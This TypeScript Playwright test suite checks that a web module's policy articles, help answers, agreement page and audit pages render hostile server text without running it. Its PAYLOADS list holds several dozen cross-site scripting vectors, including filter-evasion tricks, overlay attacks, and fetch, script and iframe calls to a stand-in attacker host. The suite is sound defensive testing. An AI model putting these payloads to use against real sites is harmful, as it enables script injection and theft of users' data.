/*
 * Feeds hostile markup to the module in place of normal server data and checks that none of it
 * runs. Each test starts watch, swaps a server reply through armFaults, opens the page that shows
 * it and then looks at three kinds of trace: the flag a payload sets, dialogs and uncaught errors,
 * and in most tests requests to foreign hosts. Policy articles, lists and the help guide get
 * prepared replies, while the audit pages get their own good reply with its texts replaced by
 * payloads. Where a page has links or buttons in the payloads, tapEverything sets off what needs a
 * click.
 */
import type { FrameLocator, Page } from '@playwright/test';
import { armFaults, expect, openHost, openRoute, recordedRequests, SERVER, shoot, shownPage, shownRoute, test, openSignedIn } from './support';

// Server text and HTML as an attacker would write it. A payload that ran would set a flag,
// open a dialog or call a foreign host; none may.

const EVIL = 'http://evil.test';
/**
 * The flag goes to the top, the parent and the current window, so script running in a nested frame
 * can still be noticed from outside it. The request to EVIL leaves a second trace, which watch
 * records.
 */
const RUN = `top.__xss=1;parent.__xss=1;window.__xss=1;fetch('${EVIL}/ran')`;
/**
 * The HTML parser turns &#39; back into a quote when it reads an attribute value, so the attribute
 * still holds the same script as RUN.
 */
const RUN_ATTR = RUN.replace(/'/g, '&#39;');

/**
 * Later tests lean on the order and wording of this list. The first entry is the text expected on
 * the audit order page, and the entries containing "cover" make up the article that tries to hide
 * the module.
 */
const PAYLOADS: string[] = [
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=${EVIL}/x.js></SCRIPT>`,
  `<script type="module">${RUN}</script>`,
  `<img src=x onerror="${RUN_ATTR}">`,
  `<img src="x" onerror=${RUN.replace(/[ ']/g, '')}>`,
  `<IMG SRC="javascript:${RUN_ATTR}">`,
  `<img src=x:alert(1) onerror=eval(atob('${Buffer.from(RUN).toString('base64')}'))>`,
  `<svg onload="${RUN_ATTR}">`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin="${RUN_ATTR}" attributeName=x dur=1s>`,
  `<svg><a xlink:href="javascript:${RUN_ATTR}"><text x=20 y=20>tap</text></a></svg>`,
  `<svg><foreignObject><iframe srcdoc="<script>${RUN_ATTR}</script>"></iframe></foreignObject></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN_ATTR}">`,
  `<math href="javascript:${RUN_ATTR}">tap</math>`,
  `<math><maction actiontype="statusline#" xlink:href="javascript:${RUN_ATTR}">tap</maction></math>`,
  `<a href="javascript:${RUN_ATTR}">tap</a>`,
  `<a href="JaVaScRiPt:${RUN_ATTR}">tap</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN_ATTR}">tap</a>`,
  `<a href="jav&#x09;ascript:${RUN_ATTR}">tap</a>`,
  `<a href="data:text/html;base64,${Buffer.from(`<script>${RUN}</script>`).toString('base64')}">tap</a>`,
  `<a href="vbscript:msgbox(1)">tap</a>`,
  `<iframe src="javascript:${RUN_ATTR}"></iframe>`,
  `<iframe srcdoc="&lt;script&gt;${RUN_ATTR}&lt;/script&gt;"></iframe>`,
  `<iframe src="${EVIL}/frame"></iframe>`,
  `<object data="${EVIL}/object"></object>`,
  `<embed src="${EVIL}/embed">`,
  `<body onload="${RUN_ATTR}">`,
  `<div onmouseover="${RUN_ATTR}" onclick="${RUN_ATTR}" style="width:100px;height:40px">tap</div>`,
  `<input autofocus onfocus="${RUN_ATTR}">`,
  `<details open ontoggle="${RUN_ATTR}"><summary>x</summary></details>`,
  `<video><source onerror="${RUN_ATTR}"></video>`,
  `<audio src=x onerror="${RUN_ATTR}"></audio>`,
  `<marquee onstart="${RUN_ATTR}">x</marquee>`,
  `<form action="javascript:${RUN_ATTR}"><button>send</button></form>`,
  `<button formaction="javascript:${RUN_ATTR}">send</button>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN_ATTR}">`,
  `<base href="${EVIL}/">`,
  `<link rel=stylesheet href="${EVIL}/css">`,
  `<style>@import '${EVIL}/import.css';</style>`,
  `<style>body{background:url(${EVIL}/bg)}</style>`,
  `<div style="background-image:url(${EVIL}/style-bg)">styled</div>`,
  `<div style="width:expression(alert(1))">old IE</div>`,
  `<table background="javascript:${RUN_ATTR}"><tr><td>x</td></tr></table>`,
  `<img src="x" srcset="${EVIL}/a.png 1x">`,
  `<div style="background:image-set('${EVIL}/set.png' 1x)">set</div>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN.replace(/[ ']/g, '')}>">`,
  `<xmp><p title="</xmp><img src=x onerror=${RUN.replace(/[ ']/g, '')}>">`,
  `<template><script>${RUN}</script></template>`,
  `<!--<img src=x onerror=${RUN.replace(/[ ']/g, '')}>-->`,
  `<![CDATA[<script>${RUN}</script>]]>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `"><script>${RUN}</script>`,
  `'><img src=x onerror=${RUN.replace(/[ ']/g, '')}>`,
  `<p <img src=x onerror=${RUN.replace(/[ ']/g, '')}>>broken</p>`,
  `<img src=x onerror\u0000="${RUN_ATTR}">`,
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
  `\u003cscript\u003e${RUN}\u003c/script\u003e`,
  `<div id="__xss" name="__xss">clobber</div><form id="__xss"></form>`,
  ...[
    'position:fixed;inset:0;z-index:99999',
    'position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:2147483647',
    'position:sticky;top:0;z-index:99999',
    'transform:translate(-50vw,-100vh) scale(20)',
    'opacity:0;pointer-events:auto;position:fixed;inset:0',
  ].map((style) => `<div style="${style};background-color:red">cover</div>`),
  `<div class="adm-mask">cover</div>`,
  `<style>.page-stack__page{display:none}</style><p style="display:none">hidden</p>`,
];

type Watch = { foreign: string[]; dialogs: string[]; errors: string[] };

/**
 * Listeners hear only what happens after they are added, so this is called before the host is
 * opened. The returned arrays keep filling during the test and are compared at its end.
 */
function watch(page: Page): Watch {
  const w: Watch = { foreign: [], dialogs: [], errors: [] };
  page.on('request', (r) => {
    const host = new URL(r.url()).hostname;
    if (host !== '127.0.0.1' && !r.url().startsWith('data:')) w.foreign.push(r.url());
  });
  page.on('dialog', (d) => {
    w.dialogs.push(d.message());
    // Once a page has a dialog listener, Playwright leaves closing the dialog to it; an open one
    // would block the page and stall the test.
    void d.dismiss();
  });
  page.on('pageerror', (e) => w.errors.push(e.message));
  return w;
}

/** Whether a payload set its flag anywhere: the host page, the module, any frame. */
async function flagged(page: Page): Promise<boolean> {
  for (const frame of page.frames()) {
    // The comparison with 1 is strict because one payload gives elements the id "__xss", and
    // browsers expose such elements as window.__xss. A truthy check would take that element for a
    // script that ran. A frame that goes away during the call counts as not flagged.
    const set = await frame
      .evaluate(() => (window as unknown as { __xss?: unknown }).__xss === 1)
      .catch(() => false);
    if (set) return true;
  }
  return false;
}

/** Taps every link and element a person could tap, as a curious user would. */
async function tapEverything(frame: FrameLocator, scope: string): Promise<void> {
  const targets = frame.locator(
    `${scope} a, ${scope} [onclick], ${scope} svg a, ${scope} math, ${scope} button`,
  );
  // The count is fixed before the first click, while nth(i) is looked up again at each one. If a
  // click removes elements, a later index may find nothing; it then times out after 2 seconds and
  // is ignored, since only the traces left by the clicks matter. force lets a click go ahead on an
  // element that is covered.
  const n = await targets.count();
  for (let i = 0; i < n; i++)
    await targets
      .nth(i)
      .click({ timeout: 2000, force: true })
      .catch(() => {});
}

const policy = (id: number, text: string, html: string) => ({
  id,
  title: text,
  imgUrl: '',
  content: html,
  updateTime: '2024-03-01',
  publisher: text,
});

test.use({ viewport: { width: 1200, height: 900 }, deviceScaleFactor: 1 });

test(`${PAYLOADS.length} payloads in a policy article, its title and publisher run nothing`, async ({
  page,
}) => {
  const w = watch(page);
  const frame = await openHost(page, { route: 'policy_list_page', encrypt: false });
  await expect(shownPage(frame).locator('.care-policy-item').first()).toBeVisible();
  // Armed once the list is drawn and before the tap on its first item, so the article that opens
  // is built from this reply.
  await armFaults({
    path: '/api/system/public/policyConsultation/detail',
    code: 0,
    data: policy(7, PAYLOADS.join(' '), PAYLOADS.join('\n<hr>\n')),
  });
  await shownPage(frame).locator('.care-policy-item').first().tap();
  const article = frame.locator('.page-stack__page[aria-hidden="false"][data-route="policy_detail_page"]');
  await expect(article.locator('.care-policy-article')).toBeVisible();
  // The title is drawn as text, payload and all.
  await expect(article.getByText(PAYLOADS.join(' ')).first()).toBeAttached();
  // The scope is the article's HTML block alone, so the page's own back arrow is not tapped and
  // the article stays open.
  await tapEverything(frame, '.care-html-view');
  expect(await flagged(page)).toBe(false);
  expect(w).toEqual({ foreign: [], dialogs: [], errors: [] });
});

test('an article that tries to cover the module stays inside its block, and its back arrow works', async ({
  page,
}) => {
  const frame = await openHost(page, { route: 'policy_list_page', encrypt: false });
  await expect(shownPage(frame).locator('.care-policy-item').first()).toBeVisible();
  // Only the payloads that contain "cover" are used, after one plain paragraph that shows when the
  // article has been drawn.
  await armFaults({
    path: '/api/system/public/policyConsultation/detail',
    code: 0,
    data: policy(7, '遮盖', `<p>正文</p>${PAYLOADS.filter((p) => p.includes('cover')).join('')}`),
  });
  await shownPage(frame).locator('.care-policy-item').first().tap();
  const article = shownRoute(frame, 'policy_detail_page');
  const block = article.locator('.care-html-view');
  await expect(block.getByText('正文')).toBeVisible();
  // Every part of the article lies inside its block, measured in one moment (the page slides in).
  expect(
    await block.evaluate((el) => {
      const outer = el.getBoundingClientRect();
      // Counts the elements that start more than 1 px to the left of the block or above it. With
      // the block's top at 100, an element at 99.5 passes and one at 98 is counted. Elements
      // without width are skipped because they draw no box.
      return [...el.querySelectorAll('*')]
        .map((e) => e.getBoundingClientRect())
        .filter((r) => r.width > 0 && (r.left < outer.left - 1 || r.top < outer.top - 1)).length;
    }),
  ).toBe(0);
  // What the user meets at the back arrow, once the loading mask has gone, is the back arrow.
  const back = article.getByRole('button', { name: '返回' });
  await expect
    .poll(() =>
      back.evaluate((el) => {
        // Asks the browser which element lies at the middle of the button: with x 10 and width 40
        // it looks at x 30. contains accepts the button itself or an icon within it, and gives
        // false for a mask on top or for a point outside the viewport.
        const r = el.getBoundingClientRect();
        return el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2));
      }),
    )
    .toBe(true);
  await shoot(page, 'hostile_html_cover');
  await back.tap();
  await expect(shownRoute(frame, 'policy_list_page')).toBeVisible();
});

test('payloads as policy titles in the list and as answers of the help guide run nothing', async ({
  page,
}) => {
  const w = watch(page);
  // Both replies are armed before the host opens, because the policy list is the first route and
  // loads at once.
  await armFaults(
    {
      path: '/api/system/public/policyConsultation/query',
      code: 0,
      data: { totalNum: PAYLOADS.length, items: PAYLOADS.map((p, i) => policy(i + 1, p, '')) },
    },
    {
      path: '/api/system/public/help/getQuestion',
      code: 0,
      data: {
        currentPage: 1,
        pageSize: 100,
        totalNum: PAYLOADS.length,
        totalPage: 1,
        lastPageFlag: 1,
        items: PAYLOADS.map((p) => ({ question: p, answer: p })),
      },
    },
  );
  const frame = await openHost(page, { route: 'policy_list_page', encrypt: false });
  await expect(shownPage(frame).locator('.care-policy-item').first()).toBeVisible();
  await openRoute(page, 'assess_guide_page', { type: 1 });
  await expect(shownPage(frame).locator('.care-faq-item').first()).toBeVisible();
  await tapEverything(frame, '.care-faq-item');
  expect(await flagged(page)).toBe(false);
  expect(w).toEqual({ foreign: [], dialogs: [], errors: [] });
});

test('an agreement page full of payloads, shown by the host, runs nothing', async ({ page }) => {
  const w = watch(page);
  const frame = await openHost(page, { route: 'register', encrypt: false });
  // This reply is a raw HTML body instead of code and data, since the host's web page shows the
  // address in a frame of its own.
  await armFaults({
    path: '/static/service.html',
    body: `<!doctype html><html><body><h1>用户服务协议</h1>${PAYLOADS.join('\n')}</body></html>`,
    contentType: 'text/html; charset=utf-8',
  });
  await shownPage(frame).getByRole('button', { name: '《用户服务协议》' }).tap();
  const agreement = page.locator('[data-host-page="web_page"] iframe');
  await expect(agreement.contentFrame().getByRole('heading', { name: '用户服务协议' })).toBeVisible();
  expect(await flagged(page)).toBe(false);
  // Foreign requests are not compared here. The payloads are part of a whole document in this
  // test, where a plain stylesheet link or frame tag can ask for EVIL without any script having
  // run.
  expect(w.dialogs).toEqual([]);
  expect(w.errors).toEqual([]);
});

/** The reply's `data` with every text that is no date, code or address turned into the next payload. */
function poisoned(value: unknown, next: () => string): unknown {
  // Texts made only of digits, spaces and the signs : . - / stay, as do empty texts and those
  // starting with http: or https:, so dates and ids keep their form. "2024-03-01 10:00" is kept,
  // while "望月新村12幢" takes the next payload.
  if (typeof value === 'string') return /^[\d\s:.\-/]*$|^https?:/.test(value) ? value : next();
  if (Array.isArray(value)) return value.map((v) => poisoned(v, next));
  // typeof null is also "object", so the extra check lets null fall through unchanged, like
  // numbers and booleans. Keys are kept and only their values are replaced.
  if (value && typeof value === 'object')
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, poisoned(v, next)]));
  return value;
}

/** The good reply of the last request to `path`, asked for again with the same query. */
async function goodData(path: string): Promise<unknown> {
  // There must already be a recorded request for the path; the caller polls for one before it
  // comes here.
  const request = (await recordedRequests(path)).at(-1)!;
  const reply = await fetch(`${SERVER}${request.url}`, {
    method: request.method,
    body: request.body ?? undefined,
    headers: { 'content-type': 'application/json' },
  });
  return ((await reply.json()) as { data: unknown }).data;
}

for (const target of [
  {
    name: 'an audit order (remarks, names, addresses)',
    route: 'audit_order_detail',
    args: { orderId: 930107 },
    path: '/api/order/public/checkOrder/detail',
    // The first text of the order, shown whole.
    drawn: () => PAYLOADS[0],
  },
  {
    name: 'the insured persons archive (names)',
    route: 'audit_archive_list',
    args: {},
    path: '/api/order/public/careBase/careBasePage',
    // The first person's name, cut as the card cuts a name past six characters. (The list
    // mounts only the rows near the viewport, so a payload of a later row may not be drawn.)
    drawn: (data: unknown) => `${(data as { items: Array<{ name: string }> }).items[0].name.slice(0, 5)}...`,
  },
]) {
  test(`every text of ${target.name} as a payload runs nothing and draws a page`, async ({ page }) => {
    const w = watch(page);
    await openSignedIn(page, 'Audit', 'audit_home', { encrypt: false });
    const frame = await openRoute(page, target.route, target.args);
    await expect.poll(async () => (await recordedRequests(target.path)).length).toBeGreaterThan(0);
    let i = 0;
    // Payloads are dealt out in the order the reply is walked, so the first replaced text gets
    // PAYLOADS[0]. After the last payload the remainder starts again from the first, which lets a
    // long reply be filled completely.
    const data = poisoned(await goodData(target.path), () => PAYLOADS[i++ % PAYLOADS.length]);
    await armFaults({ path: target.path, code: 0, data: data as never });
    // The first visit only served to record a real request. Closing the page and opening it again
    // makes it load once more, this time from the poisoned reply.
    await page.getByRole('button', { name: '◁ 返回键' }).click();
    await openRoute(page, target.route, target.args);
    // Proves that the poisoned reply reached the page as literal text; without this, a page that
    // drew none of it would pass the checks below.
    await expect(shownPage(frame).getByText(target.drawn(data), { exact: true }).first()).toBeAttached();
    await tapEverything(frame, '.page-stack__page[aria-hidden="false"]');
    expect(await flagged(page)).toBe(false);
    expect(w).toEqual({ foreign: [], dialogs: [], errors: [] });
  });
}
